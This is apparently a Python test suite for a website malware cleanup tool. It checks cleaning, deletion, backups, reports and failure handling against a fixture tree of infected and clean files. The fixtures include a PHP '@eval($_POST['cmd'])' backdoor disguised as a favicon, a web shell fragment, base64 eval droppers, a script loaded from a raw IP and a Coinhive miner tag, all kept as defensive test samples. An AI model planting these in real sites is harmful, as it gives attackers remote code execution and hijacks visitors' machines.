"""A cleanup run end to end through the binary, with the repository's
built-in signature database: a tree of infected and clean PHP, JavaScript and
HTML files, the three list formats, base64 paths, the dry run, per-file and
run-level failures."""

import base64
import csv
import hashlib
import io
import json
import resource
import os
import re
import shutil
import stat
import subprocess
import sys
import unittest
import zipfile

sys.path.insert(0, os.path.join(os.environ["MALVORN_SOURCE_DIR"], "tests", "support"))
from site_run import CLEAN_PHP, EVAL_BLOCK, EXE, IS_ROOT, OWNER, PAYLOAD, SiteCase, rmtree  # noqa: E402

CLEAN_JS = b"(function () {\n  var total = 1;\n  console.log(total);\n})();\n"
CLEAN_HTML = (b"<!DOCTYPE html>\n<html>\n<head>\n<title>Shop</title>\n</head>\n<body>\n"
              b"<p>Welcome</p>\n</body>\n</html>\n")
IP_SCRIPT = b'<script src="http://45.9.20.1/x.js"></script>\n'
MINER = b'<script src="https://coinhive.com/lib/coinhive.min.js"></script>'


def insert_after(text, marker, extra):
    i = text.index(marker) + len(marker)
    return text[:i] + extra + text[i:]


def utf16(text):
    return b"\xff\xfe" + text.decode().encode("utf-16-le")


# name: (content, benign result or None when condemned, expected rows)
# A row is (e, d, s, t); t None means absent.
SAMPLES = {
    "inc/eval-block.php": (EVAL_BLOCK + CLEAN_PHP, CLEAN_PHP,
                           [(0, 0, "KST-INJ-1001-php.eval.base64.block", 0)]),
    # The statement goes, the file's own tag and line end stay.
    "inc/eval-head.php": (b"<?php eval(base64_decode('" + PAYLOAD + b"'));" + CLEAN_PHP[5:], CLEAN_PHP,
                          [(0, 0, "KST-INJ-1002-php.eval.base64.head", 0)]),
    "js/app.js": (CLEAN_JS + b";if(ndsw===undefined){var ndsw=true;(function(){var k=1;})();}", CLEAN_JS,
                  [(0, 0, "KST-INJ-2003-js.appended.ndsw", 0)]),
    "shop/index.html": (insert_after(CLEAN_HTML, b"<head>\n", IP_SCRIPT), CLEAN_HTML,
                        [(0, 0, "KST-INJ-2004-js.script.src.ip", 0)]),
    "shop/miner.html": (insert_after(CLEAN_HTML, b"<body>\n", MINER), CLEAN_HTML,
                        [(0, 0, "RVD-URL-1001", 0)]),
    "shop/utf16.html": (utf16(insert_after(CLEAN_HTML, b"<head>\n", IP_SCRIPT)), utf16(CLEAN_HTML),
                        [(0, 0, "KST-INJ-2004-js.script.src.ip", 0)]),
    "uploads/favicon.ico": (b"<?php @eval($_POST['cmd']); ?>\n", None,
                            [(0, 2, "KST-BKD-1011-php.bkdr.request.file", None)]),
    "uploads/wso.php": (b"<?php\n$default_action = 'FilesMan';\n@ini_set('error_log', NULL);\n", None,
                        [(0, 2, "KST-SHL-1020-php.wshll.filesman", None)]),
    "uploads/dropper.php": (EVAL_BLOCK, None, [(0, 1, "KST-INJ-1001-php.eval.base64.block", None)]),
    "clean/index.php": (CLEAN_PHP, CLEAN_PHP, []),
    "clean/app.js": (CLEAN_JS, CLEAN_JS, []),
    "clean/about.html": (CLEAN_HTML, CLEAN_HTML, []),
}
CHANGED = [n for n, (c, after, _) in SAMPLES.items() if after != c]
CONDEMNED = [n for n, (_, after, _) in SAMPLES.items() if after is None]
CLEANED = [n for n in CHANGED if n not in CONDEMNED]


def facts(path):
    """Everything a run could change about one entry: content, mode, times, owner."""
    st = os.lstat(path)
    data = None
    if stat.S_ISREG(st.st_mode):
        with open(path, "rb") as f:
            data = f.read()
    return (data, stat.S_IMODE(st.st_mode), st.st_mtime_ns, st.st_ctime_ns, st.st_uid)


def snapshot(root):
    out = {}
    for dirpath, dirnames, filenames in os.walk(root):
        for name in [""] + dirnames + filenames:
            p = os.path.join(dirpath, name)
            out[p] = facts(p)
    return out


class Run(SiteCase):
    def p(self, name):
        return os.path.join(self.site, name)

    def own(self, path):
        if IS_ROOT:
            os.lchown(path, OWNER, OWNER)

    def make_tree(self):
        for name, (content, _, _) in SAMPLES.items():
            path = self.p(name)
            os.makedirs(os.path.dirname(path), exist_ok=True)
            with open(path, "wb") as f:
                f.write(content)
            os.utime(path, (1_600_000_000, 1_600_000_000))
            self.own(path)
        for d, _, _ in os.walk(self.site):
            self.own(d)
        # Raised for the change and put back afterwards.
        os.chmod(self.p("js/app.js"), 0o444)
        os.chmod(self.p("js"), 0o555)
        os.chmod(self.p("clean/about.html"), 0o600)

    def write_list(self, fmt, paths, b64=False):
        enc = (lambda p: base64.b64encode(p.encode()).decode()) if b64 else (lambda p: p)
        name = self.o("list." + fmt)
        with open(name, "w") as f:
            if fmt == "txt":
                f.write("".join(enc(p) + "\r\n" for p in paths))
            elif fmt == "csv":
                f.write("# scanner output\n")
                f.write("".join(("j" if p.endswith(".js") else "php_malware") + "," + enc(p) + "\n"
                                for p in paths))
            else:
                js = [{"fn": enc(p)} for p in paths if p.endswith(".js")]
                other = [enc(p) for p in paths if not p.endswith(".js")]
                json.dump({"php_malware": other, "j": js}, f)
        return ["--" + {"txt": "list", "csv": "csv-list", "json": "json-list"}[fmt], name]

    def run_malvorn(self, args, env=None, exe=EXE, **kw):
        base = ["--log", self.o("run.log"), "--progress", self.o("progress.json"),
                "--disable-cloud-assist", "--disable-nimbus"]
        return subprocess.run([exe] + base + list(args), cwd=self.out, env=env or self.env,
                              stdin=subprocess.DEVNULL, capture_output=True, timeout=120, **kw)

    def report(self, path):
        with open(path) as f:
            doc = json.load(f)
        return doc["result"] if isinstance(doc, dict) else doc

    def rows(self, path):
        return [(r["f"], r["e"], r.get("d"), r["s"], r.get("t")) for r in self.report(path)]

    def csv_rows(self, path):
        with open(path, newline="") as f:
            return [tuple(r) for r in csv.reader(f)]

    def expected_rows(self, names):
        return [(self.p(n), e, d, s, t) for n in names for (e, d, s, t) in SAMPLES[n][2]]

    def counts(self, stderr):
        summary = stderr.decode()
        block = summary[summary.index("=== Cleanup Summary ==="):]
        got = {}
        for key in ("processed", "cleaned", "deleted", "skipped", "errored"):
            got[key] = int(re.search(r"Files %s: +(\d+)" % key, block).group(1))
        return got

    def check_summary_agrees(self, r, cleaned, deleted, skipped, errors, test=False, system_owner=0):
        got = self.counts(r.stderr)
        self.assertEqual((got["cleaned"], got["deleted"], got["skipped"], got["errored"]),
                         (cleaned, deleted, skipped, errors), r.stderr.decode())
        self.assertEqual(got["processed"], cleaned + deleted + skipped + errors)
        if test:
            want = "Dry run completed: %d files would be cleaned, %d deleted" % (cleaned, deleted)
        else:
            refused = " (%d system-owned, manual cleanup required)" % system_owner if system_owner else ""
            want = "Cleanup completed: %d cleaned, %d deleted, %d skipped%s, %d errors" % (
                cleaned, deleted, skipped, refused, errors)
        self.assertIn(want.encode(), r.stderr)


class FullRun(Run):
    def listed(self):
        names = list(SAMPLES)
        return names, [self.p(n) for n in names]

    def test_each_list_format_cleans_the_tree(self):
        names, paths = self.listed()
        for fmt, b64 in (("txt", False), ("csv", False), ("json", False), ("txt", True), ("json", True)):
            with self.subTest(fmt=fmt, b64=b64):
                rmtree(self.site)
                self.make_tree()
                before = snapshot(self.site)
                backup = self.o("bk-%s-%d" % (fmt, b64))
                args = self.write_list(fmt, paths, b64) + [
                    "--backup", backup, "--json-result", self.o("r.json"), "--csv-result", self.o("r.csv")]
                if b64:
                    args.append("--input-fn-b64-encoded")
                r = self.run_malvorn(args)
                self.assertEqual(r.returncode, 0, r.stderr.decode())

                for name, (content, after, _) in SAMPLES.items():
                    path = self.p(name)
                    if after is None:
                        self.assertFalse(os.path.lexists(path), name)
                        continue
                    with open(path, "rb") as f:
                        self.assertEqual(f.read(), after, name)
                    if after == content:
                        self.assertEqual(facts(path), before[path], name)
                # Modes that were raised for the change are back.
                self.assertEqual(stat.S_IMODE(os.stat(self.p("js/app.js")).st_mode), 0o444)
                self.assertEqual(stat.S_IMODE(os.stat(self.p("js")).st_mode), 0o555)

                want = self.expected_rows(
                    [n for n in names if SAMPLES[n][2]] if fmt != "json" else
                    [n for n in names if SAMPLES[n][2] and not n.endswith(".js")] +
                    [n for n in names if SAMPLES[n][2] and n.endswith(".js")])
                self.assertEqual(self.rows(self.o("r.json")), want)
                self.assertEqual(self.csv_rows(self.o("r.csv")),
                                 [(f, str(e), str(d), s, "" if t is None else str(t)) for f, e, d, s, t in want])

                with zipfile.ZipFile(backup + ".zip") as z:
                    stored = {n: z.read(n) for n in z.namelist()}
                self.assertEqual(stored, {self.p(n).lstrip("/"): SAMPLES[n][0] for n in CHANGED})
                self.assertEqual(stat.S_IMODE(os.stat(backup + ".zip").st_mode), 0o600)
                self.assertFalse(os.path.exists(self.o("progress.json")))

                skipped = len(SAMPLES) - len(CHANGED)
                self.check_summary_agrees(r, len(CLEANED), len(CONDEMNED), skipped, 0)
                self.assertIn(b"Top signatures:", r.stderr)
                self.assertIn(b"      2x  KST-INJ-2004-js.script.src.ip\n", r.stderr)

    def test_dry_run_changes_nothing_and_reports_the_same(self):
        names, paths = self.listed()
        self.make_tree()
        before = snapshot(self.site)
        args = self.write_list("txt", paths) + [
            "--json-result", self.o("r.json"), "--csv-result", self.o("r.csv"), "--backup", self.o("bk"),
            "--extended-report", "--report-hashes", "--rescan"]
        r = self.run_malvorn(args + ["--test"])
        self.assertEqual(r.returncode, 0, r.stderr.decode())
        self.assertEqual(snapshot(self.site), before)
        self.assertEqual(os.listdir(self.o("bk")), [])
        self.assertFalse(os.path.exists(self.o("bk.zip")))
        dry = self.rows(self.o("r.json"))
        self.assertEqual(dry, self.expected_rows([n for n in names if SAMPLES[n][2]]))
        for row in self.report(self.o("r.json")):
            # No rescan in a dry run; recorded values stand in for "after".
            self.assertEqual(row["r"], -1)
            self.assertEqual(row["mb"], 1_600_000_000)
            with open(row["f"], "rb") as g:
                self.assertEqual(row["hb"], hashlib.sha256(g.read()).hexdigest())
            if row["d"] == 0:
                self.assertNotIn("ha", row)
                self.assertNotIn("ma", row)
            else:
                self.assertEqual((row["ha"], row["ma"]), (row["hb"], row["mb"]))
        self.assertEqual(len(self.csv_rows(self.o("r.csv"))), len(dry))
        skipped = len(SAMPLES) - len(CHANGED)
        self.check_summary_agrees(r, len(CLEANED), len(CONDEMNED), skipped, 0, test=True)

        # The real run gives the same rows for the same tree.
        rmtree(self.site)
        self.make_tree()
        r = self.run_malvorn(args)
        self.assertEqual(r.returncode, 0, r.stderr.decode())
        self.assertEqual(self.rows(self.o("r.json")), dry)
        for row in self.report(self.o("r.json")):
            # The rescan finds nothing left.
            self.assertEqual(row["r"], 0, row)
            if row["d"] != 0:
                self.assertEqual((row["ha"], row["ma"]), ("", 0))
            else:
                with open(row["f"], "rb") as g:
                    self.assertEqual(row["ha"], hashlib.sha256(g.read()).hexdigest())
                self.assertNotEqual(row["ma"], row["mb"])
        self.check_summary_agrees(r, len(CLEANED), len(CONDEMNED), skipped, 0)

    def test_backup_copies_keep_the_modes_the_files_had(self):
        os.makedirs(self.p("modes"))
        modes = {"none.php": 0o000, "read-only.php": 0o444, "setuid.php": 0o4755}
        for name, mode in modes.items():
            with open(self.p("modes/" + name), "wb") as f:
                f.write(EVAL_BLOCK + CLEAN_PHP)
            self.own(self.p("modes/" + name))
            os.chmod(self.p("modes/" + name), mode)
        self.own(self.p("modes"))
        backup = self.o("bk")
        r = self.run_malvorn(self.write_list("txt", [self.p("modes/" + n) for n in modes]) + ["--backup", backup])
        self.assertEqual(r.returncode, 0, r.stderr.decode())
        with zipfile.ZipFile(backup + ".zip") as z:
            entries = {i.filename: i.external_attr >> 16 for i in z.infolist()}
        for name, mode in modes.items():
            with self.subTest(name):
                path = self.p("modes/" + name)
                copy = os.path.join(backup, path.lstrip("/"))
                self.assertEqual(stat.S_IMODE(os.stat(copy).st_mode), mode & 0o777)
                self.assertEqual(entries[path.lstrip("/")], stat.S_IFREG | (mode & 0o777))
                self.assertEqual(stat.S_IMODE(os.stat(path).st_mode), mode)
                with open(path, "rb") as f:
                    self.assertEqual(f.read(), CLEAN_PHP)

    def test_soft_truncates_condemned_files(self):
        self.make_tree()
        paths = [self.p(n) for n in CONDEMNED]
        r = self.run_malvorn(self.write_list("txt", paths) + ["--soft", "--nobackup"])
        self.assertEqual(r.returncode, 0, r.stderr.decode())
        for p in paths:
            self.assertEqual(os.path.getsize(p), 0, p)
        self.check_summary_agrees(r, 0, len(CONDEMNED), 0, 0)


# Custom signatures given on the command line, for the rules of the road.
TABLE = "\n".join("\t".join(row) for row in [
    ("T-CUT", "FELMARK_ANY", "0", "EVILCUT"),
    ("T-LEAVE", "FELMARK_ANY", "0", "BADCUT", "LEFTOVER"),
    ("T-LEFT", "FELMARK_JS", "0", "LEFTOVER"),
    ("T-ADV", "FELMARK_ANY", "0", "ADVCUT", "ADVLEFT"),
    ("KST-INJ-9-js.left", "FELMARK_ANY", "0", "ADVLEFT"),
    ("T-WHOLE", "FELMARK_ANY", "1", "WHOLEKILL"),
    ("T-TWO", "FELMARK_ANY", "0", "EVILTWO"),
]) + "\n"
MB = 1 << 20


class Road(Run):
    def test_rules_of_the_road_with_rescan(self):
        files = {
            "a.php": b"x EVILCUT y",
            "b.php": b"x BADCUT y",
            "c.php": b"x ADVCUT y",
            "d.php": b"EVILCUT WHOLEKILL EVILTWO",
            "at-limit.php": b"EVILCUT".ljust(MB, b"x"),
            "over-limit.php": b"EVILCUT".ljust(MB + 1, b" "),
            "wp/mu-plugins/huge.PHP": b"<?php".ljust(10 * MB + 1, b" "),
            "wp/mu-plugins/edge.php": b"<?php".ljust(10 * MB, b" "),
            "wp/mu-plugins2/huge.php": b"<?php".ljust(10 * MB + 1, b" "),
            "bin/tool": b"\x7fELF\x02\x01\x01" + b"\0" * 64,
            "empty.php": b"",
            "clean.php": b"<?php echo 1;\n",
        }
        want = [
            ("a.php", 0, 0, "T-CUT", 0, 0),
            ("b.php", 0, 0, "T-LEAVE", 0, 1),      # the rescan still finds what was left
            ("c.php", 0, 0, "T-ADV", 0, 2),        # only a skipped advanced signature finds it
            ("d.php", 0, 2, "T-WHOLE", None, 0),   # one row for the condemning signature
            ("at-limit.php", 0, 0, "T-CUT", 0, 0),
            ("over-limit.php", 1, None, "", None, 1),
            ("wp/mu-plugins/huge.PHP", 0, 8, "KVD-HEUR-MUPLUGIN-OVERSIZE", None, 0),
            ("wp/mu-plugins/edge.php", 1, None, "", None, 1),
            ("wp/mu-plugins2/huge.php", 1, None, "", None, 1),
            ("bin/tool", 0, 7, "KVD-HEUR-ELF", None, 0),
            ("empty.php", 2, None, "", None, 1),
        ]
        for name, content in files.items():
            path = self.p(name)
            os.makedirs(os.path.dirname(path), exist_ok=True)
            with open(path, "wb") as f:
                f.write(content)
            self.own(path)
        for d, _, _ in os.walk(self.site):
            self.own(d)
        listed = list(files)
        if IS_ROOT:
            with open(self.p("root.php"), "wb") as f:
                f.write(b"EVILCUT")
            listed.append("root.php")
            want.append(("root.php", 7, None, "system_owner", None, 1))
        sig = base64.b64encode(TABLE.encode()).decode()
        r = self.run_malvorn(self.write_list("txt", [self.p(n) for n in listed]) + [
            "--signature", sig, "--rescan", "--standard-only", "--soft", "--size", "1", "--nobackup",
            "--json-result", self.o("r.json"), "--csv-result", self.o("r.csv")])
        self.assertEqual(r.returncode, 0, r.stderr.decode())
        got = [(row["f"], row["e"], row.get("d"), row["s"], row.get("t"), row["r"])
               for row in self.report(self.o("r.json"))]
        self.assertEqual(got, [(self.p(w[0]),) + w[1:] for w in want])
        self.assertEqual(len(self.csv_rows(self.o("r.csv"))), len(want))
        with open(self.p("b.php"), "rb") as f:
            self.assertEqual(f.read(), b"x LEFTOVER y")
        with open(self.p("at-limit.php"), "rb") as f:
            self.assertEqual(f.read(), b"x" * (MB - 7))
        # --soft truncates, except an executable, which is always removed.
        self.assertEqual(os.path.getsize(self.p("d.php")), 0)
        self.assertEqual(os.path.getsize(self.p("wp/mu-plugins/huge.PHP")), 0)
        self.assertFalse(os.path.lexists(self.p("bin/tool")))
        self.check_summary_agrees(r, 4, 3, 4 + IS_ROOT, 1, system_owner=int(IS_ROOT))

    def test_blacklisted_path_goes_first_and_once_and_the_umask_holds(self):
        self.make_tree()
        black = self.o("black.txt")
        first = self.p("clean/about.html")
        with open(black, "w") as f:
            f.write(base64.b64encode(first.encode()).decode() + "\n\n!!not base64!!\n" +
                    base64.b64encode(self.p("gone.php").encode()).decode() + "\n")
        listed = [self.p("inc/eval-block.php"), first]
        r = self.run_malvorn(self.write_list("txt", listed, b64=True) + [
            "--input-fn-b64-encoded", "--black-list", black, "--backup", self.o("bk"),
            "--csv-result", self.o("r.csv")], env=dict(self.env, MALVORN_LOG="info"))
        self.assertEqual(r.returncode, 0, r.stderr.decode())
        self.assertEqual(self.csv_rows(self.o("r.csv")), [
            (first, "0", "6", "cld", ""),
            (self.p("inc/eval-block.php"), "0", "0", "KST-INJ-1001-php.eval.base64.block", "0")])
        self.assertIn(b'Loaded 1 blacklisted files from "%s"' % black.encode(), r.stderr)
        self.assertIn(b"Loaded 2 files to process", r.stderr)
        # Made under the run's umask (027).
        self.assertEqual(stat.S_IMODE(os.stat(self.o("r.csv")).st_mode), 0o600)  # replaced by the rewrite
        copy = os.path.join(self.o("bk"), self.p("inc").lstrip("/"))
        self.assertEqual(stat.S_IMODE(os.stat(copy).st_mode) & 0o007, 0)
        self.check_summary_agrees(r, 1, 1, 0, 0)


class Streams(Run):
    """How operators and automation start the tool: standard error into a
    pipe whose reader goes away, standard streams closed, lists written by
    other programs."""

    def hardened_tree(self):
        self.make_tree()
        os.chmod(self.p("inc/eval-block.php"), 0o000)
        os.chmod(self.p("inc"), 0o500 if IS_ROOT else 0o700)
        return [self.p(n) for n in SAMPLES]

    def modes(self):
        return {p: f[1] for p, f in snapshot(self.site).items()}

    def test_a_reader_of_standard_error_that_goes_away(self):
        listed = self.hardened_tree()
        before = self.modes()
        args = self.write_list("txt", listed) + [
            "--backup", self.o("bk"), "--json-result", self.o("r.json"), "--csv-result", self.o("r.csv")]
        base = ["--log", self.o("run.log"), "--progress", self.o("progress.json"),
                "--disable-cloud-assist", "--disable-nimbus"]
        p = subprocess.Popen([EXE] + base + args, cwd=self.out, env=dict(self.env, MALVORN_LOG="debug"),
                             stdin=subprocess.DEVNULL, stdout=subprocess.DEVNULL, stderr=subprocess.PIPE)
        p.stderr.readline()
        p.stderr.close()
        self.assertEqual(p.wait(timeout=120), 0)
        after = self.modes()
        self.assertEqual(after, {k: v for k, v in before.items() if k in after})
        self.assertEqual(len(after), len(before) - len(CONDEMNED))
        self.assertEqual(len(self.rows(self.o("r.json"))), len(self.expected_rows(SAMPLES)))
        self.assertEqual(len(self.csv_rows(self.o("r.csv"))), len(self.expected_rows(SAMPLES)))
        self.assertTrue(os.path.exists(self.o("bk.zip")))
        self.assertFalse(os.path.exists(self.o("progress.json")))
        with open(self.o("run.log"), "rb") as f:
            self.assertIn(b"Cleanup completed: %d cleaned" % len(CLEANED), f.read())

    def test_closed_standard_streams(self):
        env = {k: v for k, v in self.env.items() if k != "NO_COLOR"}  # colours on: they must not reach the log
        for closed in ((2,), (0, 1, 2)):
            with self.subTest(closed=closed):
                rmtree(self.site)
                listed = self.hardened_tree()
                log_path = self.o("run-%d.log" % len(closed))
                r = subprocess.run([EXE, "--log", log_path, "--progress", self.o("progress.json"),
                                    "--disable-cloud-assist", "--disable-nimbus", "--nobackup",
                                    "--json-result", self.o("r.json")] + self.write_list("txt", listed),
                                   cwd=self.out, env=env, preexec_fn=lambda: [os.close(fd) for fd in closed],
                                   timeout=120)
                self.assertEqual(r.returncode, 0)
                with open(log_path, "rb") as f:
                    log = f.read()
                self.assertNotIn(b"\x1b", log)
                self.assertNotIn(b"Cleanup Summary", log)
                lines = log.splitlines()
                self.assertEqual(len(lines), len(set(lines)), log.decode())
                self.assertEqual(sum(b"Cleanup completed: " in l for l in lines), 1, log.decode())
                self.assertEqual(len(self.rows(self.o("r.json"))), len(self.expected_rows(SAMPLES)))

    def test_a_name_that_is_not_utf8_costs_only_its_own_entry(self):
        self.make_tree()
        latin1 = os.path.join(self.site.encode(), b"inc", b"caf\xe9.php")
        with open(latin1, "wb") as f:
            f.write(EVAL_BLOCK + CLEAN_PHP)
        self.own(latin1)
        good = ["inc/eval-block.php", "js/app.js"]
        good_paths = [self.p(n) for n in good]
        lossy = os.fsdecode(latin1).encode("utf-8", "surrogateescape").decode("utf-8", "replace")
        # Python's json.dumps writes a lone surrogate escape for each such byte.
        lists = {
            "txt": (["--list"], 2, b"\xef\xbb\xbf" + good_paths[0].encode() + b"\n" + latin1 + b"\n" +
                    good_paths[1].encode() + b"\n"),
            "csv": (["--csv-list"], 2, b"p," + good_paths[0].encode() + b"\np," + latin1 + b"\nj," +
                    good_paths[1].encode() + b"\n"),
            "json": (["--json-list"], 4, json.dumps({"p": [good_paths[0], os.fsdecode(latin1), good_paths[1]]},
                                                    indent=1).encode()),
        }
        for fmt, (flag, line, text) in lists.items():
            with self.subTest(fmt):
                rmtree(self.site)
                self.make_tree()
                with open(latin1, "wb") as f:
                    f.write(EVAL_BLOCK + CLEAN_PHP)
                before = facts(latin1)
                with open(self.o("list." + fmt), "wb") as f:
                    f.write(text)
                r = self.run_malvorn(flag + [self.o("list." + fmt), "--nobackup", "--json-result", self.o("r.json")])
                self.assertEqual(r.returncode, 0, r.stderr.decode())
                for n in good:
                    with open(self.p(n), "rb") as f:
                        self.assertEqual(f.read(), SAMPLES[n][1], n)
                self.assertEqual(facts(latin1), before)
                rows = self.rows(self.o("r.json"))
                self.assertEqual(rows[1], (lossy, 2, None, "", None))
                self.assertEqual([r[0] for r in rows], [good_paths[0], lossy, good_paths[1]])
                self.assertIn(b"Skipping line %d of the " % line, r.stderr)
                self.check_summary_agrees(r, 2, 0, 0, 1)


class Failures(Run):
    def test_per_file_failures_become_rows_and_counts(self):
        self.make_tree()
        os.mkdir(self.p("a-directory.php"))
        os.symlink(self.p("inc/eval-block.php"), self.p("link.php"))
        self.own(self.p("a-directory.php"))
        self.own(self.p("link.php"))
        dotdot = os.path.join(self.site, "inc", "..", "inc", "eval-head.php")
        listed = [self.p("missing.php"), self.p("a-directory.php"), self.p("clean/index.php"),
                  self.p("link.php"), dotdot]
        want = [(self.p("missing.php"), 5, None, "not_exists", None),
                (self.p("a-directory.php"), 2, None, "", None),
                (self.p("clean/index.php"), 4, None, "not_cleanedup", None),
                (self.p("link.php"), 5, None, "not_exists", None),
                (dotdot, 2, None, "", None)]
        if IS_ROOT:
            os.lchown(self.p("inc/eval-block.php"), 0, 0)
            listed.append(self.p("inc/eval-block.php"))
            want.append((self.p("inc/eval-block.php"), 7, None, "system_owner", None))
        before = snapshot(self.site)
        r = self.run_malvorn(self.write_list("txt", listed) + [
            "--forcibly-cleanup", "--json-result", self.o("r.json"), "--csv-result", self.o("r.csv"),
            "--backup", self.o("bk")])
        self.assertEqual(r.returncode, 0, r.stderr.decode())
        self.assertEqual(self.rows(self.o("r.json")), want)
        self.assertEqual(len(self.csv_rows(self.o("r.csv"))), len(want))
        self.assertEqual(snapshot(self.site), before)
        self.check_summary_agrees(r, 0, 0, 3 + IS_ROOT, 2, system_owner=int(IS_ROOT))
        if IS_ROOT:
            self.assertIn(b"  refused, system-owned: 1 (manual cleanup required)\n", r.stderr)
        self.assertIn(b"Refusing path with a \"..\" component or a NUL byte", r.stderr)

    def test_a_file_whose_backup_fails_is_left_as_it_was(self):
        self.make_tree()
        backup = self.o("bk")
        # A file where the copy's directory would go makes that one copy fail.
        blocker = os.path.join(backup, self.p("inc").lstrip("/"))
        os.makedirs(os.path.dirname(blocker))
        with open(blocker, "w"):
            pass
        listed = ["inc/eval-block.php", "inc/eval-head.php", "uploads/wso.php", "js/app.js"]
        before = {n: facts(self.p(n)) for n in listed}
        r = self.run_malvorn(self.write_list("txt", [self.p(n) for n in listed]) + [
            "--backup", backup, "--json-result", self.o("r.json"), "--extended-report", "--report-hashes"])
        self.assertEqual(r.returncode, 0, r.stderr.decode())
        for n in ("inc/eval-block.php", "inc/eval-head.php"):
            self.assertEqual(facts(self.p(n)), before[n], n)
        self.assertFalse(os.path.exists(self.p("uploads/wso.php")))
        self.assertEqual(self.rows(self.o("r.json")), [
            (self.p("inc/eval-block.php"), 3, None, "KST-INJ-1001-php.eval.base64.block", None),
            (self.p("inc/eval-head.php"), 3, None, "KST-INJ-1002-php.eval.base64.head", None),
            (self.p("uploads/wso.php"), 0, 2, "KST-SHL-1020-php.wshll.filesman", None),
            (self.p("js/app.js"), 0, 0, "KST-INJ-2003-js.appended.ndsw", 0)])
        for row in self.report(self.o("r.json"))[:2]:
            # Nothing changed: the values after are the values before.
            self.assertEqual((row["ha"], row["ma"]), (row["hb"], row["mb"]))
        self.check_summary_agrees(r, 1, 1, 0, 2)

    def test_a_write_past_the_file_size_limit_puts_the_original_back(self):
        # A replacement that makes the file grow past the limit the run was
        # started with: the write fails, the original is put back, the row
        # says so (the limit's signal would end the run with the file cut short).
        os.makedirs(self.site)
        path = self.p("grow.php")
        original = b"<?php GROWCUT ?>".ljust(3000, b" ")
        with open(path, "wb") as f:
            f.write(original)
        self.own(path)
        sig = base64.b64encode(b"T-GROW\tFELMARK_ANY\t0\tGROWCUT\t" + b"g" * 6000 + b"\n").decode()
        limit = lambda: resource.setrlimit(resource.RLIMIT_FSIZE, (4096, 4096))
        r = self.run_malvorn(self.write_list("txt", [path]) + [
            "--signature", sig, "--nobackup", "--json-result", self.o("r.json")],
            preexec_fn=limit)
        self.assertEqual(r.returncode, 0, r.stderr.decode())
        with open(path, "rb") as f:
            self.assertEqual(f.read(), original)
        self.assertEqual(self.rows(self.o("r.json")), [(path, 3, None, "T-GROW", None)])
        self.check_summary_agrees(r, 0, 0, 0, 1)

    def test_run_level_failures_exit_1_with_their_message(self):
        self.make_tree()
        good = self.write_list("txt", [self.p("inc/eval-block.php")])
        lone = os.path.join(self.dir, "lone")
        os.mkdir(lone)
        shutil.copy(EXE, lone)
        target = self.p("inc/eval-block.php")
        original = SAMPLES["inc/eval-block.php"][0]
        # (what, arguments, binary, message, whether the listed file is cleaned before the failure)
        cases = [
            # The whole chain names the cause.
            ("missing list", ["--list", self.o("nope.txt")], EXE,
             'Cleanup failed: Failed to read plain list: "%s": No such file or directory (os error 2)\n'
             % self.o("nope.txt"), False),
            ("a directory as the list", ["--list", self.out], EXE,
             'Cleanup failed: Failed to read plain list: "%s": not a regular file (directory)\n' % self.out, False),
            ("a device as the signature file", good + ["--signature", "/dev/zero"], EXE,
             'Cleanup failed: Failed to read database file: "/dev/zero": not a regular file (character device)\n',
             False),
            ("missing blacklist", good + ["--black-list", self.o("nope.bl")], EXE,
             'Cleanup failed: Failed to read blacklist file: "%s"' % self.o("nope.bl"), False),
            ("no database beside the binary", good, os.path.join(lone, "malvorn"),
             "Cleanup failed: No internal signature DB found. Tried: ", False),
            ("database that can't be read", good + ["--signature", self.o("none.db")], EXE,
             'Cleanup failed: Failed to read database file: "%s"' % self.o("none.db"), False),
            ("unwritable JSON report", good + ["--json-result", self.o("no/r.json")], EXE,
             'Cleanup failed: Failed to write JSON report: "%s"' % self.o("no/r.json"), True),
            ("CSV report can't be created", good + ["--csv-result", self.o("no/r.csv")], EXE,
             'Cleanup failed: Failed to create CSV writer: "%s"' % self.o("no/r.csv"), False),
            ("backup directory can't be created", good + ["--backup", "/proc/self/no-bk"], EXE,
             'Cleanup failed: Failed to create backup directory: "/proc/self/no-bk"', False),
        ]
        for what, args, exe, message, cleans in cases:
            with self.subTest(what):
                if "backup" not in what:
                    args = args + ["--nobackup"]
                r = self.run_malvorn(args, exe=exe)
                self.assertEqual(r.returncode, 1, r.stderr.decode())
                self.assertIn(message.encode(), r.stderr)
                self.assertNotIn(b"=== Cleanup Summary ===", r.stderr)
                with open(target, "rb") as f:
                    self.assertEqual(f.read() != original, cleans)
                with open(target, "wb") as f:
                    f.write(original)
                if cleans:
                    # A run that fails at its end leaves its progress file.
                    with open(self.o("progress.json")) as f:
                        progress = json.load(f)
                    self.assertEqual((progress["file"], progress["current"], progress["total"]), (target, 1, 1))
                    os.unlink(self.o("progress.json"))
                self.assertFalse(os.path.exists(self.o("progress.json")))

    def test_blacklist_that_settles_every_file_never_loads_signatures(self):
        self.make_tree()
        bad = self.o("bad.db")
        with open(bad, "w") as f:
            f.write("not a database")
        black = self.o("black.txt")
        with open(black, "w") as f:
            f.write(self.p("uploads/wso.php") + "\n" + self.p("clean/index.php") + "\n")
        # The blacklisted path is processed once, at the front.
        r = self.run_malvorn(self.write_list("txt", [self.p("clean/app.js"), self.p("clean/index.php")]) + [
            "--black-list", black, "--signature", bad, "--backup", self.o("bk"),
            "--csv-result", self.o("r.csv")])
        self.assertEqual(r.returncode, 1, r.stderr.decode())
        self.assertIn(b"Cleanup failed: Base64 decode failed", r.stderr)  # clean/app.js needs signatures
        r = self.run_malvorn(self.write_list("txt", [self.p("clean/index.php")]) + [
            "--black-list", black, "--signature", bad, "--backup", self.o("bk"),
            "--csv-result", self.o("r.csv")])
        self.assertEqual(r.returncode, 0, r.stderr.decode())
        self.assertNotIn(b"Loading cleanup signatures", r.stderr)
        self.assertEqual(self.csv_rows(self.o("r.csv")), [(self.p("uploads/wso.php"), "0", "6", "cld", ""),
                                                           (self.p("clean/index.php"), "0", "6", "cld", "")])
        for name in ("uploads/wso.php", "clean/index.php"):
            self.assertFalse(os.path.exists(self.p(name)))
        with zipfile.ZipFile(self.o("bk.zip")) as z:
            self.assertEqual(len(z.namelist()), 2)
        self.check_summary_agrees(r, 0, 2, 0, 0)


if __name__ == "__main__":
    unittest.main(verbosity=2)
